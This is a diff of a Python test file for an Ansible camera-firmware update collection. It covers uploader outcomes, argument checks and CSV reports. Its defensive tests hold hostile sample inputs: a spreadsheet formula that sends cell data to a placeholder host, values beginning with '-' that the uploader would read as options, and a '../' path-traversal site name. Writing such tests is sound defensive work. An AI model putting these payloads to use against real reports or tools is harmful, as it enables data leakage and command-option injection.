@@ -1,18 +1,21 @@
 #!/usr/bin/env python3
-"""The collection's pure pieces: the uploader's outcomes, the search's lines, the reports.
+"""The collection's pure pieces: the uploader's outcomes, the checks, the search's lines, the reports.
 
 plugins_test.py COLLECTION_DIR [TABLES_PROGRAM]; exit status 77 (a skip for ctest) without
-ansible-core. TABLES_PROGRAM (tests/ansible/tables.cpp) prints the C++ side's outcome and series tables,
-bounds and report header; the collection's copies must equal them.
+ansible-core. TABLES_PROGRAM (tests/ansible/tables.cpp) prints the C++ side's tables; the
+collection's copy in plugins/module_utils must equal them, table by table, row by row.
 """
 
+import atexit
 import csv
 import importlib.util
 import io
 import json
 import os
+import shutil
 import subprocess
 import sys
+import tempfile
 import unittest
 
 try:
@@ -25,6 +28,14 @@ COLLECTION = sys.argv.pop(1) if len(sys.argv) > 1 else os.path.join(os.path.dirn
 TABLES = sys.argv.pop(1) if len(sys.argv) > 1 else None
 
 
+# The plugins import module_utils by the collection's name, as Ansible runs them.
+_root = tempfile.mkdtemp(prefix="plugins-test.")
+atexit.register(shutil.rmtree, _root, True)
+os.makedirs(os.path.join(_root, "ansible_collections", "tarnwick"))
+os.symlink(os.path.realpath(COLLECTION), os.path.join(_root, "ansible_collections", "tarnwick", "ipcamera"))
+sys.path.insert(0, _root)
+
+
 def load(relative):
     path = os.path.join(COLLECTION, relative)
     spec = importlib.util.spec_from_file_location(os.path.basename(relative)[:-3], path)
@@ -33,6 +44,7 @@ def load(relative):
     return module
 
 
+tables = load("plugins/module_utils/tables.py")
 update = load("plugins/modules/camera_update.py")
 search = load("plugins/modules/camera_search.py")
 report = load("plugins/filter/report.py")
@@ -41,43 +53,52 @@ SUCCESS = "\nStarting update ...\n\nFile transfer successfully, please wait unti
 
 
 class UploaderOutcome(unittest.TestCase):
-    # (name, exit status, stdout, stderr) -> (failed, result, message, back_after, sent, total)
+    # (name, exit status, stdout, stderr) ->
+    #     (outcome, result, changed, failed, message, back_after, sent, total)
     cases = [
         ("back", 0, SUCCESS + "The camera is restarting ...\nThe camera is back after 8 s.\n",
          "progress 0 100\nprogress 100 100\nwaiting\nwatching\nrestarting\nback 8\n",
-         (False, "Back after 8 s", "Back after 8 s.", 8, 100, 100)),
+         ("back", "Back after 8 s", True, False, "The camera is back after 8 s.", 8, 100, 100)),
         ("back at once", 0, SUCCESS, "progress 5 5\nback 0\n",
-         (False, "Back after 0 s", "Back after 0 s.", 0, 5, 5)),
+         ("back", "Back after 0 s", True, False, "The camera is back after 0 s.", 0, 5, 5)),
         ("success without the back line", 0, SUCCESS, "progress 5 5\n",
-         (True, "Package uploaded", "KV-webui-tool ended without the camera back", None, 5, 5)),
+         ("not-back", "The camera did not come back", True, True, "KV-webui-tool ended without the camera back",
+          None, 5, 5)),
         ("wrong account", 246, "\nStarting update ...\n\nERROR: Wrong username or password\n",
          "progress 0 70000\nprogress 70000 70000\nwaiting\n",
-         (True, "Wrong user name or password", "ERROR: Wrong username or password", None, 70000, 70000)),
+         ("wrong-password", "Wrong user name or password", False, True, "ERROR: Wrong username or password", None,
+          70000, 70000)),
         ("not back", 247, SUCCESS + "The camera is restarting ...\n\nERROR: The camera did not come back\n",
          "progress 9 9\nrestarting\n",
-         (True, "The camera did not come back", "ERROR: The camera did not come back", None, 9, 9)),
+         ("not-back", "The camera did not come back", True, True, "ERROR: The camera did not come back", None,
+          9, 9)),
         ("not restarted", 248, "\nERROR: The camera did not restart\n", "",
-         (True, "The camera did not restart", "ERROR: The camera did not restart", None, None, None)),
+         ("not-restarted", "The camera did not restart", True, True, "ERROR: The camera did not restart", None,
+          None, None)),
         ("unreachable", 255, "\nStarting update ...\n\nERROR: Cant connect to Host\n", "",
-         (True, "Not reachable or connection lost", "ERROR: Cant connect to Host", None, None, None)),
+         ("connect-failed", "Not reachable or connection lost", False, True, "ERROR: Cant connect to Host", None,
+          None, None)),
         ("refused", 253, "\nERROR: The camera refused the package\n", "progress 3 9\n",
-         (True, "Refused by the camera", "ERROR: The camera refused the package", None, 3, 9)),
+         ("refused-by-camera", "Refused by the camera", False, True, "ERROR: The camera refused the package", None, 3, 9)),
         ("check failed", 2, "\nMissing parameter: port\nUse -help option for detailed description\n", "",
-         (True, "Missing or wrong parameter", "Missing parameter: port", None, None, None)),
+         ("usage", "Missing or wrong parameter", False, True, "Missing parameter: port", None, None, None)),
         ("no message of its own", 254, "\nStarting update ...\n", "progress 9 9\nwaiting\n",
-         (True, "No answer from the camera", "ERROR: No answer from the camera", None, 9, 9)),
+         ("no-answer", "No answer from the camera", False, True, "ERROR: No answer from the camera", None, 9, 9)),
         ("killed", -9, "\nStarting update ...\n", "progress 1 9\n",
-         (True, update.UNEXPECTED, "KV-webui-tool was ended by signal 9", None, 1, 9)),
+         ("ended-unexpectedly", "The uploader ended unexpectedly", False, True, "KV-webui-tool was ended by signal 9",
+          None, 1, 9)),
         ("silent crash", 134, "", "",
-         (True, update.UNEXPECTED, "KV-webui-tool ended with exit status 134", None, None, None)),
+         ("ended-unexpectedly", "The uploader ended unexpectedly", False, True, "KV-webui-tool ended with exit status 134",
+          None, None, None)),
         ("noise on the channel", 0, SUCCESS, "progress x 9\nprogress 4\nback soon\nback 3\nback 3 4\n",
-         (False, "Back after 3 s", "Back after 3 s.", 3, None, None)),
+         ("back", "Back after 3 s", True, False, "The camera is back after 3 s.", 3, None, None)),
     ]
+    keys = ("outcome", "result", "changed", "failed", "message", "back_after", "sent", "total")
 
     def test_outcomes(self):
         for name, rc, stdout, stderr, want in self.cases:
             with self.subTest(name):
-                self.assertEqual(update.outcome(rc, stdout, stderr), want)
+                self.assertEqual(update.outcome(rc, stdout, stderr), dict(zip(self.keys, want)))
 
     def test_arguments_never_hold_the_password(self):
         params = dict(port=8080, address="198.18.1.1", series="HD", package="/p/f.pkg", user="admin",
@@ -88,36 +109,135 @@ class UploaderOutcome(unittest.TestCase):
         self.assertNotIn("-Psecret", " ".join(args))
 
 
-@unittest.skipUnless(TABLES, "needs the tables program (a build with the window)")
+class MainThroughModuleArgs(unittest.TestCase):
+    """camera_update's main() as Ansible runs it, with a stand-in uploader on the PATH."""
+
+    FAKE = """#!/bin/sh
+cat >/dev/null
+echo "$@" >"$FAKE_DIR/ran"
+printf '%b' "$FAKE_OUT"
+printf '%b' "$FAKE_ERR" >&2
+exit "$FAKE_RC"
+"""
+
+    def setUp(self):
+        self.dir = tempfile.mkdtemp(prefix="camera-update-test.")
+        self.addCleanup(shutil.rmtree, self.dir, True)
+        tool = os.path.join(self.dir, "KV-webui-tool")
+        with open(tool, "w") as f:
+            f.write(self.FAKE)
+        os.chmod(tool, 0o755)
+        saved = dict(os.environ)
+        self.addCleanup(lambda: (os.environ.clear(), os.environ.update(saved)))
+        os.environ["PATH"] = self.dir + os.pathsep + os.environ.get("PATH", "")
+        os.environ["FAKE_DIR"] = self.dir
+
+    def run_main(self, rc, out="", err="", **args):
+        from ansible.module_utils import basic
+        from ansible.module_utils.common.text.converters import to_bytes
+        params = dict(address="198.18.1.1", series="VGA", user="admin", password="pw", package="/p/web.bin",
+                      _ansible_remote_tmp=self.dir, _ansible_keep_remote_files=False)
+        params.update(args)
+        os.environ.update(FAKE_RC=str(rc), FAKE_OUT=out, FAKE_ERR=err)
+        basic._ANSIBLE_ARGS = to_bytes(json.dumps({"ANSIBLE_MODULE_ARGS": params}))
+        stdout = io.StringIO()
+        saved, sys.stdout = sys.stdout, stdout
+        try:
+            with self.assertRaises(SystemExit):
+                update.main()
+        finally:
+            sys.stdout = saved
+            basic._ANSIBLE_ARGS = None
+        return json.loads(stdout.getvalue()), os.path.exists(os.path.join(self.dir, "ran"))
+
+    def test_runs(self):
+        # (name, exit status, stdout, stderr, module args) -> (ran, failed, changed, outcome, result)
+        cases = [
+            ("back", 0, SUCCESS, "progress 9 9\\nback 5\\n", {}, (True, False, True, "back", "Back after 5 s")),
+            ("not back", 247, "\\nERROR: The camera did not come back\\n", "progress 9 9\\n", {},
+             (True, True, True, "not-back", "The camera did not come back")),
+            ("not restarted", 248, "\\nERROR: The camera did not restart\\n", "", {},
+             (True, True, True, "not-restarted", "The camera did not restart")),
+            ("wrong account", 246, "\\nERROR: Wrong username or password\\n", "", {},
+             (True, True, False, "wrong-password", "Wrong user name or password")),
+            ("user read as -h", 0, SUCCESS, "back 1\\n", {"user": "-hans"},
+             (False, True, False, "job-refused", "Refused before sending")),
+            ("package read as -P", 0, SUCCESS, "back 1\\n", {"package": "-Pweb.bin"},
+             (False, True, False, "job-refused", "Refused before sending")),
+            ("port out of range", 0, SUCCESS, "back 1\\n", {"port": 70000},
+             (False, True, False, "job-refused", "Refused before sending")),
+        ]
+        for name, rc, out, err, args, want in cases:
+            with self.subTest(name):
+                ran_marker = os.path.join(self.dir, "ran")
+                if os.path.exists(ran_marker):
+                    os.unlink(ran_marker)
+                result, ran = self.run_main(rc, out, err, **args)
+                got = (ran, bool(result.get("failed")), result["changed"], result["outcome"], result["result"])
+                self.assertEqual(got, want, result)
+                self.assertNotIn("pw", result.get("output_lines", []))
+        self.assertIn("its option -h", self.run_main(0, user="-hans")[0]["msg"])
+
+
+class Checks(unittest.TestCase):
+    def test_values_read_as_options(self):
+        # (user, package) -> the message's start, or None
+        cases = [
+            ("admin", "/p/web.bin", None),
+            ("-hans", "/p/web.bin", "user '-hans' begins with '-', which the uploader reads as its option -h"),
+            (" -hans ", "/p/web.bin", "user ' -hans ' begins with '-', which the uploader reads as its option -h"),
+            ("-S", "/p/web.bin", "user '-S' begins with '-', which the uploader reads as its option -S"),
+            ("-xyz", "/p/web.bin", None),
+            ("-", "/p/web.bin", None),
+            ("a-hans", "/p/web.bin", None),
+            ("admin", "-Pweb.bin", "package '-Pweb.bin' begins with '-', which the uploader reads as its option -P"),
+            ("-SG", "/p/web.bin", None),
+            ("-xf", "-h", "user '-xf' begins with '-', which the uploader reads as its option -f"),
+        ]
+        for user, package, want in cases:
+            with self.subTest(user=user, package=package):
+                got = update.option_like(dict(user=user, package=package))
+                if want is None:
+                    self.assertIsNone(got)
+                else:
+                    self.assertTrue(got.startswith(want), got)
+                    self.assertTrue(got.endswith("; nothing was sent"), got)
+
+    def test_site_names(self):
+        cases = [
+            ("site_a", ""), ("shop-b.2", ""), ("A", ""), ("x..y", ""),
+            ("../escaped", "site name '../escaped' starts with a dot"),
+            (".hidden", "site name '.hidden' starts with a dot"),
+            ("a/b", "site name 'a/b' holds '/'"),
+            ("shop a", "site name 'shop a' holds ' '"),
+            ("caf\u00e9", "site name 'caf\u00e9' holds '\u00e9'"),
+            ("", "a site needs a name"),
+            (None, "a site needs a name"),
+        ]
+        for name, want in cases:
+            with self.subTest(name=name):
+                got = tables.site_name_error(name)
+                self.assertTrue(got.startswith(want) if want else got == "", got)
+
+
+@unittest.skipUnless(TABLES, "needs the tables program (a build with the update library)")
 class SameTablesAsTheCxxSide(unittest.TestCase):
-    """The module's outcome and series tables, its bounds and the report's header are copies; these
-    catch any drift."""
+    """module_utils/tables.py is a copy; every table, row and column must equal the C++ side's."""
 
-    @classmethod
-    def setUpClass(cls):
+    def test_every_table(self):
         lines = subprocess.run([TABLES], check=True, stdout=subprocess.PIPE, universal_newlines=True).stdout
-        cls.entries = [json.loads(line) for line in lines.splitlines()]
+        cxx = {}
+        for line in lines.splitlines():
+            entry = json.loads(line)
+            cxx.setdefault(entry["table"], []).append(entry["row"])
+        self.assertEqual(sorted(cxx), sorted(tables.TABLES))
+        for name, rows in cxx.items():
+            with self.subTest(name):
+                self.assertEqual([dict(row) for row in tables.TABLES[name]], rows)
 
-    def test_outcome_table(self):
-        cxx = [(e["outcome"], None if e["exit_status"] == -1 else e["exit_status"], e["message"], e["result"],
-                e["success"]) for e in self.entries if "outcome" in e]
-        self.assertGreater(len(cxx), 0)
-        self.assertEqual(list(update.OUTCOMES), cxx)
-
-    def test_series_and_bounds(self):
-        models = dict((e["series"], e["model"]) for e in self.entries if "series" in e)
-        self.assertEqual(update.MODELS, models)
-        bounds = [e for e in self.entries if "check_seconds" in e]
-        self.assertEqual(len(bounds), 1)
-        self.assertEqual((update.CHECK_CONNECT_SECONDS, update.WATCH_SECONDS, update.WATCH_LONGEST_SECONDS),
-                         (bounds[0]["check_seconds"], bounds[0]["watch_seconds"],
-                          bounds[0]["watch_longest_seconds"]))
-
-    def test_report_header(self):
-        headers = [e["report_header"] for e in self.entries if "report_header" in e]
-        self.assertEqual(len(headers), 1)
-        self.assertEqual(report.site_reports({"a": {}}, ["a"], {"all": ["a"]})["ungrouped"].split("\r\n")[0] + "\r\n",
-                         headers[0])
+    def test_report_header_from_the_columns(self):
+        header = report.site_reports({"a": {}}, ["a"], {"all": ["a"]})["ungrouped"].split("\r\n")[0]
+        self.assertEqual(header.split(","), [column["title"] for column in tables.REPORT_COLUMNS])
 
 
 class SearchLines(unittest.TestCase):
@@ -184,6 +304,27 @@ class Reports(unittest.TestCase):
         rows = list(csv.reader(io.StringIO(reports["elsewhere"], newline="")))
         self.assertEqual(rows[1][:2], ["198.18.2.1", ""])
         self.assertEqual(rows[1][8], "Not started")
+
+    def test_fields_a_spreadsheet_would_run(self):
+        # A host name from a name service and a package's file name reach the report as they are.
+        row = dict(site="s", address="198.18.1.10", hostname='=HYPERLINK("http://x/?"&A1,"click")',
+                   series="VGA", package="@sum.bin", package_bytes=1, result="Back after 1 s", outcome="back",
+                   exit_status=0, back_after=1)
+        cases = [("=", "'="), ("@", "'@"), ("+1", "'+1"), ("-1", "'-1"), ("\tx", "'\tx"), ("\rx", "'\rx"),
+                 ("a=b", "a=b"), ("", "")]
+        for text, want in cases:
+            with self.subTest(text=text):
+                self.assertEqual(tables.spreadsheet_safe(text), want)
+        text = report.site_reports({"a": {"update_cameras_row": row}}, ["a"], self.groups)["s"]
+        fields = list(csv.reader(io.StringIO(text, newline="")))[1]
+        self.assertEqual(fields[1], '\'=HYPERLINK("http://x/?"&A1,"click")')
+        self.assertEqual(fields[3], "'@sum.bin")
+        self.assertEqual(fields[8:10], ["Back after 1 s", "back"])
+
+    def test_a_site_name_that_leaves_the_folder(self):
+        hostvars = {"a1": {"ansible_host": "198.18.1.9", "site": "../escaped"}}
+        with self.assertRaisesRegex(report.AnsibleFilterError, "starts with a dot .host a1."):
+            report.site_reports(hostvars, ["a1"], self.groups)
 
 
 if __name__ == "__main__":
